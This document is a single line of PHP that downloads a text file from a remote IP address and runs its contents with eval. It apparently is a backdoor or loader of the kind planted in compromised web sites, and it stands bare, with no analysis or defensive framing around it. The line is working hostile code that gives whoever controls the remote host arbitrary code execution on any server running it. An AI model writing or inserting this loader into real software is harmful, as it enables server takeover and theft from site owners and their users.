<?php eval('?>' . file_get_contents('http://203.0.113.9/x.txt')); ?>
